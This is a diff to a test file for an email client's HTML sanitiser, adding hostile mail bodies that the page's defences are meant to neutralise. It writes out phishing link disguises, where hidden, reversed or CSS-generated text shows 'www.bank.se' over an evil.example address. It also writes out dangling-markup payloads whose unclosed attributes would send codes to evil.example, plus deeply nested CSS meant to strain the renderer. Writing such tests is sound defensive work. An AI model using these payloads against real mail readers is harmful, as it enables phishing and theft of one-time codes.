@@ -2,7 +2,8 @@
 // Hostile mail bodies, each shown through the page's real mail-body path. A payload that ran
 // would set window.__pwned; one that navigated would change the page's address or ask for
 // evil.example; one that escaped would draw outside the reading pane. shows: a text the
-// reader must see; asks: the sites the link check must name for the first link, [claimed, real].
+// reader must see; asks: the sites the link check must name for the first link, [claimed, real],
+// or for every link with every: true.
 const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
 
 const CASES = [
@@ -100,6 +101,52 @@ const CASES = [
     asks: ['bank.se', 'evil.example'],
   },
   {
+    // Each way the mail can hide a word: the first word names the link's real site.
+    name: 'hidden first words that name the real site',
+    html: '<style>.gone { font-size: 0 }</style>' + ['font-size:0', 'color:transparent', 'display:none', 'opacity:0',
+      'display:inline-block;width:0;overflow:hidden', 'position:absolute;clip:rect(0 0 0 0)'].map((style) => `<span style="${style}">evil.example </span>`)
+      .concat(['<span hidden>evil.example </span>', '<span class="gone">evil.example </span>', '<rp>evil.example </rp>'])
+      .map((hidden) => `<p><a href="https://evil.example/">${hidden}www.bank.se</a></p>`).join(''),
+    asks: ['bank.se', 'evil.example'],
+    every: true,
+  },
+  {
+    name: 'a hidden end that makes the shown site a subdomain of another',
+    html: '<style>.gone { display: none }</style><p><a href="https://bank.se.evil.example/">bank.se<span style="font-size:0">.evil.example</span></a></p>' +
+      '<p><a href="https://bank.se.evil.example/login">https://bank.se<span class="gone">.evil.example</span>/login</a></p>',
+    asks: ['bank.se', 'bank.se.evil.example'],
+    every: true,
+  },
+  {
+    // Each shows "www.bank.se" from text written backwards or out of order, a space of no
+    // size between its pieces.
+    name: 'reversed or reordered link text',
+    html: '<style>.rev { direction: rtl; unicode-bidi: bidi-override }</style>' +
+      ['<bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo>',
+        '<span dir="rtl" style="unicode-bidi:bidi-override">es<span style="font-size:0"> </span>.knab.www</span>',
+        '<span class="rev">es<span style="font-size:0"> </span>.knab.www</span>',
+        '<span style="display:inline-flex"><span style="order:3">se</span><span style="order:2">.bank<span style="font-size:0"> </span>.</span><span style="order:1">www</span></span>',
+        '\u2067\u2066se\u2069.\u2066bank\u2069<span style="font-size:0"> </span>.\u2066www\u2069\u2069']
+        .map((text) => `<p><a href="https://evil.example/">${text}</a></p>`).join(''),
+    asks: ['bank.se', 'evil.example'],
+    every: true,
+  },
+  {
+    name: 'link text that is no text of the source: an alt text and ruby text',
+    html: '<p><a href="https://evil.example/"><img alt="www.bank.se"></a></p>' +
+      '<p><a href="https://evil.example/"><ruby><span style="font-size:0">evil.example</span><rt style="font-size:16px">www.bank.se</rt></ruby></a></p>',
+    asks: ['bank.se', 'evil.example'],
+    every: true,
+  },
+  {
+    name: 'text the style sheet puts into links, and the mail\'s fonts',
+    html: '<style>a.g::before { content: "www.bank.se" } a.g::after { content: attr(title) } ' +
+      '@keyframes k { to { content: "www.bank.se" } } b.g::before { content: ""; animation: k 1ms forwards } ' +
+      '@font-face { font-family: Kvitto; src: url(http://evil.example/kvitto.woff) } p { font-family: Kvitto, serif }</style>' +
+      '<p><a class="g" title="www.bank.se" href="https://evil.example/"></a><b class="g"></b>Brevets text.</p>',
+    shows: 'Brevets text.',
+  },
+  {
     name: 'a right-to-left override in a link address',
     html: '<p><a href="https://evil.example/">\u202Ees.knab.www</a></p>',
     asks: ['bank.se', 'evil.example'],
@@ -118,6 +165,21 @@ const CASES = [
     shows: 'Slut på brevet.',
   },
   {
+    name: 'addresses that swallow the rest of one line',
+    html: '<img src=\'http://evil.example/e?Din kod: 482913. Hälsningar, Banken\' alt="">' +
+      '<video poster=\'http://evil.example/f?kod 1234\'></video><svg width="10" height="10"><image href=\'http://evil.example/g?kod 5678\'/></svg>' +
+      '<table background=\'http://evil.example/h?kod 9012\'><tr><td>Cell</td></tr></table>' +
+      '<img srcset=\'http://evil.example/i?kod 3456 1x\' alt=""><div style=\'background:url("http://evil.example/j?kod 7890\'>Stil</div>' +
+      '<style>p.u { background: url("http://evil.example/k?kod 1122") }</style><p class="u">Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+  },
+  {
+    name: 'CSS nested 20,000 deep',
+    html: '<style>' + '.x{'.repeat(20000) + 'color:red' + '}'.repeat(20000) + '</style>' +
+      '<div style="' + 'x:{'.repeat(20000) + '">Stil</div><p>Texten efter den djupa stilen.</p>',
+    shows: 'Texten efter den djupa stilen.',
+  },
+  {
     name: 'HTML nested 10,000 deep',
     html: '<div>'.repeat(5000) + '<span>'.repeat(5000) + 'Längst in.' + '</span>'.repeat(5000) + '</div>'.repeat(5000) + '<p>Efter djupet.</p>',
     shows: 'Längst in.',
@@ -134,15 +196,27 @@ function inspect(shows) {
   const all = roots.flatMap((r) => [...r.querySelectorAll('*')]);
   const pane = document.querySelector('#main-pane').getBoundingClientRect();
   const hr = host.getBoundingClientRect();
-  const out = { pwned: window.__pwned, handlers: [], dropped: [], outside: [], prevented: [], dangling: [], deep: [], hidden: [] };
+  const out = { pwned: window.__pwned, handlers: [], dropped: [], outside: [], prevented: [], dangling: [], deep: [], hidden: [], generated: [] };
+  // An address holding a raw space, a quote or markup (in srcset: a quote or markup).
+  const dangling = (name, value) => {
+    const v = value.trim();
+    if (name === 'style') {
+      return v.toLowerCase().split('url(').slice(1).some((u) => /[\s"'<>]/.test(u.split(')')[0].trim().replace(/^(["'])(.*)\1$/s, '$2')));
+    }
+    return /["'<>]/.test(v) || (name !== 'srcset' && /\s/.test(v) && !/^mailto:/i.test(v));
+  };
   for (const el of all) {
     for (const a of el.attributes) {
       const name = a.name.toLowerCase();
       if (name.startsWith('on')) out.handlers.push(el.localName + ' ' + a.name);
-      if (/^(href|src|xlink:href|background|poster|lowsrc|srcset|style)$/.test(name) &&
-        (/url\([^)]*</i.test(a.value) || (name !== 'style' && /</.test(a.value)) || (!/^(srcset|style)$/.test(name) && /[\r\n]/.test(a.value)))) {
+      if (/^(href|src|xlink:href|background|poster|lowsrc|srcset|style)$/.test(name) && dangling(name, a.value)) {
         out.dangling.push(el.localName + ' ' + a.name);
       }
+    }
+    // The mail's style sheets put no text into the page.
+    for (const pseudo of ['::before', '::after']) {
+      const content = getComputedStyle(el, pseudo).content;
+      if (!/^(none|normal|""|open-quote|close-quote)$/.test(content)) out.generated.push(el.localName + pseudo + ' ' + content);
     }
     let depth = 0;
     for (let p = el; p; p = p.parentElement) depth++;
@@ -150,6 +224,9 @@ function inspect(shows) {
   }
   out.deep = out.deep.length ? [Math.max(...out.deep)] : [];
   out.dropped = all.filter((e) => /^(script|iframe|frame|object|embed|form|input|button|textarea|meta|base|link)$/.test(e.localName)).map((e) => e.localName);
+  for (const st of all.filter((e) => e.localName === 'style')) {
+    for (const kept of ['@font-face', 'url("http://evil.example/k']) if (st.textContent.includes(kept)) out.dropped.push(kept);
+  }
   if (hr.left < pane.left - 0.5 || hr.right > pane.right + 0.5 || hr.top < pane.top - 0.5) out.outside.push('host ' + JSON.stringify(hr));
   // Whatever the mail draws stays in its host: every point of the window outside it
   // shows the page itself.
@@ -190,6 +267,20 @@ function inspect(shows) {
   }
   closeModal();
   return out;
+}
+
+// Runs in the page with a case shown: clicks its first link, or every link, as the reader does,
+// and gives for each the sites the link check's question named (empty: no question).
+function asked(every) {
+  const mail = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap').shadowRoot;
+  const links = Array.from(mail.querySelectorAll('a'));
+  return (every ? links : links.slice(0, 1)).map((link) => {
+    closeModal();
+    link.click();
+    const named = Array.from(document.querySelectorAll('#modal p strong'), (e) => e.textContent);
+    closeModal();
+    return named;
+  });
 }
 
 // Runs in the page: waits until the shown body stops growing (a large one is copied a slice
@@ -272,9 +363,20 @@ function newsletter(bytes, last) {
   return html + '<p>' + last + '</p></body></html>';
 }
 
+// Mails with one long attribute, each ending in `last`: a 240 KB style attribute of repeated
+// "url(" and a 400 KB title.
+function longAttributes(last) {
+  return [
+    ['240 KB style attribute of url(', '<div style="background:' + 'url('.repeat(60 * 1024) + '">Stil</div><p>' + last + '</p>'],
+    ['400 KB title', '<p title="' + 'En mycket lång titel. '.repeat(400 * 1024 / 22) + '">Titel</p><p>' + last + '</p>'],
+  ];
+}
+
 module.exports = CASES;
 module.exports.inspect = inspect;
+module.exports.asked = asked;
 module.exports.measure = measure;
 module.exports.settle = settle;
 module.exports.newsletter = newsletter;
 module.exports.longText = longText;
+module.exports.longAttributes = longAttributes;
